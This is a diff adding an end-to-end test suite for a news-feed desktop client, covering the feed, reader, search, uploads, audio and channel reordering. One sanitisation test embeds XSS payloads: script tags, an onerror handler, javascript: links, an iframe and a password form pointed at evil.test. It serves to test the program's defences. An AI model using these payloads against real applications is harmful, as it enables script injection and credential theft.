@@ -1,0 +1,300 @@
+// The signed-in workspace, end to end against the real program and the service stand-in: channels
+// and counts, the feed and its paging, live messages, the reader, filters, search, the avatar
+// upload, attachments and the now-playing bar, hostile message bodies and channel reordering.
+import { after, before, test } from 'node:test';
+import assert from 'node:assert/strict';
+import { mkdirSync, readFileSync, writeFileSync, chmodSync, existsSync } from 'node:fs';
+import { join } from 'node:path';
+import { tmpdir } from 'node:os';
+import { mkdtempSync } from 'node:fs';
+import { invokeFrom, logTail, pageAt, startSession, stopSession, waitFor } from '../lib/harness.mjs';
+import { pointerDrag, visibleWindows } from '../lib/windows.mjs';
+
+const SEEDED_NEWEST = 1060;
+const SEEDED_OLDEST = 1001;
+const PAGE_SIZE = 50;
+
+let session;
+let page;
+let openerLog;
+
+// The shell hands allowed addresses to the desktop's opener; a stand-in on PATH records them
+// instead of opening anything.
+function installOpenerStandIn() {
+  const dir = mkdtempSync(join(tmpdir(), 'tesserin-opener-'));
+  const log = join(dir, 'opened.log');
+  const script = join(dir, 'xdg-open');
+  writeFileSync(script, `#!/bin/sh\nprintf '%s\\n' "$1" >> '${log}'\n`);
+  chmodSync(script, 0o755);
+  process.env.PATH = `${dir}:${process.env.PATH}`;
+  return log;
+}
+
+const opened = () => (existsSync(openerLog) ? readFileSync(openerLog, 'utf8').split('\n').filter(Boolean) : []);
+
+async function service(path, body) {
+  const response = await fetch(session.serviceUrl + path, {
+    method: body === undefined ? 'GET' : 'POST',
+    headers: { 'content-type': 'application/json' },
+    body: body === undefined ? undefined : JSON.stringify(body),
+  });
+  return response.json();
+}
+
+const historyRequests = async () => (await service('/__control/requests')).filter((r) => r.path === '/api/messages');
+
+const cardIds = () => page.$$eval('.feed-card', (cards) => cards.map((c) => Number(c.dataset.messageId)));
+
+function describe() {
+  return `--- program log ---\n${logTail(session.logPath)}`;
+}
+
+async function openWorkspace() {
+  await page.reload();
+  page = await pageAt(session, '/index.html');
+  await page.waitForSelector('.app-shell .feed-card', { timeout: 20000 });
+}
+
+before(async () => {
+  openerLog = installOpenerStandIn();
+  session = await startSession();
+  page = await pageAt(session, '/index.html');
+  await invokeFrom(page, 'login', { server: session.serviceUrl, username: 'demo', password: 'demo123' });
+  await openWorkspace();
+});
+
+after(async () => {
+  if (session) await stopSession(session);
+});
+
+test('channels carry their counts and the feed lists the newest first', async () => {
+  const channels = await page.$$eval('.channel-item', (rows) =>
+    rows.map((row) => ({
+      name: row.querySelector('.nav-label').textContent.trim(),
+      count: Number(row.querySelector('.nav-count')?.textContent),
+    })),
+  );
+  const served = await (
+    await fetch(`${session.serviceUrl}/api/channels`, { headers: { authorization: 'Bearer demo-token' } })
+  ).json();
+  assert.deepEqual(
+    channels,
+    served.map((c) => ({ name: c.name, count: c.message_count })),
+  );
+  const all = await page.$eval('.nav-item:first-child .nav-count', (e) => Number(e.textContent));
+  assert.equal(
+    all,
+    served.reduce((sum, c) => sum + c.message_count, 0),
+  );
+
+  const ids = await cardIds();
+  assert.equal(ids[0], SEEDED_NEWEST);
+  assert.deepEqual(
+    ids,
+    [...ids].sort((a, b) => b - a),
+  );
+  assert.equal(await page.textContent('.feed-count'), `${ids.length} 篇内容`);
+  assert.equal(await page.textContent('.feed-head h1'), '全部资讯');
+});
+
+test('scrolling near the bottom loads the older page once, then the tip goes', async () => {
+  await service('/__control/clear-requests', {});
+  const before = await cardIds();
+  assert.equal(before.length, PAGE_SIZE);
+  await page.$eval('.feed-pane', (pane) => pane.scrollTo(0, pane.scrollHeight));
+  await waitFor('the older page', async () => (await cardIds()).length === SEEDED_NEWEST - SEEDED_OLDEST + 1, {
+    describe,
+  });
+  const older = await historyRequests();
+  assert.equal(older.length, 1, JSON.stringify(older));
+  assert.match(older[0].query, new RegExp(`before_id=${Math.min(...before)}`));
+  assert.equal(await page.$('text=继续下滑加载更早资讯'), null);
+  await page.$eval('.feed-pane', (pane) => pane.scrollTo(0, 0));
+});
+
+test('a live message adds a card on top and a fresh timeline item', async () => {
+  const published = await service('/__control/publish', {
+    title: '端到端实时快讯',
+    body: '实时到达的正文',
+    channel_id: 1,
+    level: 'urgent',
+    created_at: new Date().toISOString(),
+  });
+  await waitFor('the live card', async () => (await cardIds())[0] === published.id, { describe });
+  await page.waitForSelector(`.flash-item.fresh[data-flash-id="${published.id}"]`);
+  assert.equal(await page.textContent('.urgent-title'), '端到端实时快讯');
+});
+
+test('a card opens the reader and Escape closes it', async () => {
+  await page.click(`.feed-card[data-message-id="${SEEDED_NEWEST}"]`);
+  await page.waitForSelector('.reader-panel .reader-title');
+  const title = await page.textContent('.reader-title');
+  const cardTitle = await page.textContent(`.feed-card[data-message-id="${SEEDED_NEWEST}"] .card-title`);
+  assert.equal(title, cardTitle);
+  assert.equal(
+    await page.$(`.feed-card[data-message-id="${SEEDED_NEWEST}"] .unread-dot`),
+    null,
+    'opening marks the message read',
+  );
+  await page.keyboard.press('Escape');
+  await page.waitForSelector('.reader-overlay', { state: 'detached' });
+});
+
+test('unread-only and the library filters narrow the loaded cards', async () => {
+  await page.click('.header-actions .icon-button[title="只看未读"]');
+  await waitFor('unread only', async () => !(await cardIds()).includes(SEEDED_NEWEST));
+  assert.equal(await page.getAttribute('.feed-head-actions .pill-button:last-child', 'class'), 'pill-button active');
+  await page.click('.feed-head-actions .pill-button:last-child');
+  await waitFor('all cards again', async () => (await cardIds()).includes(SEEDED_NEWEST));
+
+  const later = SEEDED_NEWEST - 1;
+  await page.click(`.feed-card[data-message-id="${later}"] .mini-button`);
+  await page.click('.nav-item:has-text("稍后阅读")');
+  await waitFor('the read-later list', async () => JSON.stringify(await cardIds()) === JSON.stringify([later]));
+  assert.equal(await page.textContent('.feed-head h1'), '稍后阅读');
+  assert.equal(await page.textContent('.nav-item:has-text("稍后阅读") .nav-count'), '1');
+  await page.click('.nav-item:has-text("我的收藏")');
+  await page.waitForSelector('.empty-card');
+  assert.equal(await page.textContent('.empty-card p'), '还没有收藏的资讯');
+  await page.click('.nav-item:has-text("我的收藏")');
+  await waitFor('all cards again', async () => (await cardIds()).length > 1);
+});
+
+test('Enter in the search box searches the service', async () => {
+  await service('/__control/clear-requests', {});
+  await page.fill('.global-search input', '充电');
+  await page.press('.global-search input', 'Enter');
+  await waitFor('the search heading', async () => (await page.textContent('.feed-head h1')) === '搜索：充电');
+  const searches = (await historyRequests()).filter((r) => decodeURIComponent(r.query).includes('q=充电'));
+  assert.ok(searches.length >= 1, JSON.stringify(await historyRequests()));
+  const titles = await page.$$eval('.feed-card .card-title', (t) => t.map((e) => e.textContent));
+  assert.ok(titles.length > 0 && titles.every((t) => t.includes('充电')), titles.join(' | '));
+  await page.click('.search-reset');
+  await waitFor('the search cleared', async () => (await page.textContent('.feed-head h1')) === '全部资讯');
+});
+
+test('a new avatar goes up through the file picker and shows at once', async () => {
+  const png = readFileSync(join(import.meta.dirname, '../../ui/src/assets/generated/icon.png'));
+  await page.setInputFiles('.header-actions input[type=file]', { name: 'me.png', mimeType: 'image/png', buffer: png });
+  await page.waitForSelector('.toast:has-text("头像已更新")');
+  const src = await page.getAttribute('.user-chip .avatar', 'src');
+  assert.match(src, /^http:\/\/127\.0\.0\.1:\d+\//);
+  await waitFor('the avatar picture loaded', () =>
+    page.$eval('.user-chip .avatar', (img) => img.complete && img.naturalWidth > 0),
+  );
+  const upload = (await service('/__control/requests')).find((r) => r.path === '/api/avatars');
+  assert.ok(upload, 'the upload reached the service');
+
+  await page.setInputFiles('.header-actions input[type=file]', {
+    name: 'doc.pdf',
+    mimeType: 'application/pdf',
+    buffer: Buffer.from('%PDF'),
+  });
+  await page.waitForSelector('.toast:has-text("请选择图片文件")');
+});
+
+test('a hostile message body runs nothing, restyles nothing and its links only reach the opener', async () => {
+  const body = [
+    '<script>window.__bodyRan = 1</script>',
+    '<img src="x" onerror="window.__bodyRan = 2">',
+    '<style>.app-header { display: none !important }</style>',
+    '<p style="position:fixed;inset:0;background:red">cover</p>',
+    '<form action="https://evil.test"><input name="pw"><button>go</button></form>',
+    '<iframe src="https://evil.test"></iframe>',
+    '<svg><script>window.__bodyRan = 3</script></svg>',
+    '<div class="reader-overlay toast-stack">fake layer</div>',
+    '[脚本](javascript:window.__bodyRan=4) [数据](data:text/html,x)',
+    '[外链](https://example.com/a?b=1&c=%E4%B8%AD)',
+  ].join('\n\n');
+  const message = await service('/__control/publish', { title: '恶意正文', body, channel_id: 1 });
+  await waitFor('the card', async () => (await cardIds()).includes(message.id), { describe });
+  const headerBefore = await page.$eval('.app-header', (e) => getComputedStyle(e).display);
+  await page.click(`.feed-card[data-message-id="${message.id}"]`);
+  await page.waitForSelector('.reader-panel .markdown-body');
+  const inside = await page.$eval('.markdown-body', (root) => ({
+    banned: root.querySelectorAll('script, style, form, input, button, iframe, svg, [style], [onerror]').length,
+    classes: [...root.querySelectorAll('[class]')].map((e) => e.className),
+    hrefs: [...root.querySelectorAll('a')].map((a) => a.getAttribute('href')),
+    ran: window.__bodyRan ?? null,
+    header: getComputedStyle(document.querySelector('.app-header')).display,
+  }));
+  assert.deepEqual(inside, {
+    banned: 0,
+    classes: [],
+    hrefs: [null, null, 'https://example.com/a?b=1&c=%E4%B8%AD'],
+    ran: null,
+    header: headerBefore,
+  });
+
+  const address = page.url();
+  await page.click('.markdown-body a:has-text("脚本")');
+  await page.click('.markdown-body a:has-text("外链")');
+  await waitFor('the opener', () => opened().includes('https://example.com/a?b=1&c=%E4%B8%AD'), {
+    describe: async () => `opened: ${JSON.stringify(opened())}\n${describe()}`,
+  });
+  assert.equal(page.url(), address);
+  assert.equal(await page.evaluate(() => window.__bodyRan ?? null), null);
+  assert.deepEqual(opened(), ['https://example.com/a?b=1&c=%E4%B8%AD']);
+  await page.keyboard.press('Escape');
+  await page.waitForSelector('.reader-overlay', { state: 'detached' });
+});
+
+test('an attachment plays on after the reader closes, in the now-playing bar', async () => {
+  const message = await service('/__control/publish', {
+    title: '语音播报测试',
+    body: '带音频的资讯',
+    channel_id: 2,
+    audio: { id: 'e2e-audio', url: '/static/audio/brief-1051.wav', name: '播报.wav', size: 96044, mime: 'audio/wav' },
+  });
+  await waitFor('the card', async () => (await cardIds()).includes(message.id), { describe });
+  await page.click(`.feed-card[data-message-id="${message.id}"]`);
+  await page.click('.reader-panel .audio-toggle');
+  await page.waitForSelector('.reader-panel .audio-toggle[title="暂停"]');
+  await page.waitForSelector('.audio-dock .audio-dock-title:has-text("语音播报测试")');
+
+  await page.keyboard.press('Escape');
+  await page.waitForSelector('.reader-confirm-card:has-text("音频还在播放")');
+  await page.keyboard.press('Escape');
+  assert.ok(await page.$('.reader-confirm'), 'Escape leaves the question open');
+  await page.click('.reader-confirm-actions .primary-button');
+  await page.waitForSelector('.reader-overlay', { state: 'detached' });
+  assert.equal(await page.getAttribute('.audio-dock .audio-toggle', 'title'), '暂停');
+
+  // Marked for background play: reopening and closing no longer asks.
+  await page.click(`.feed-card[data-message-id="${message.id}"]`);
+  await page.waitForSelector('.reader-panel');
+  await page.keyboard.press('Escape');
+  await page.waitForSelector('.reader-overlay', { state: 'detached' });
+
+  await page.click('.audio-dock .audio-dock-icon[title="停止播放"]');
+  await page.waitForSelector('.audio-dock', { state: 'detached' });
+});
+
+test('dragging a channel reorders it, saves the order and keeps it after a reload', async () => {
+  const names = () => page.$$eval('.channel-item .nav-label', (rows) => rows.map((r) => r.textContent.trim()));
+  const start = await names();
+  await page.click('.reorder-button');
+  await page.waitForSelector('.channel-item.reorderable');
+  const [main] = (await visibleWindows(session.display)).sort((a, b) => b.width * b.height - a.width * a.height);
+  const box = async (index) => (await page.$$('.channel-item'))[index].boundingBox();
+  const from = await box(0);
+  const to = await box(2);
+  await pointerDrag(
+    session.display,
+    { x: main.x + from.x + from.width / 2, y: main.y + from.y + from.height / 2 },
+    { x: 0, y: to.y - from.y + 2 },
+    20,
+  );
+  const expected = [start[1], start[2], start[0], ...start.slice(3)];
+  await waitFor('the moved channel', async () => JSON.stringify(await names()) === JSON.stringify(expected), {
+    describe: async () => `names: ${JSON.stringify(await names())}`,
+  });
+  await page.click('.reorder-button');
+  await waitFor('the saved order', async () => {
+    const preferences = await invokeFrom(page, 'get_preferences');
+    return preferences.channel_order.length === start.length;
+  });
+
+  await openWorkspace();
+  assert.deepEqual(await names(), expected);
+});
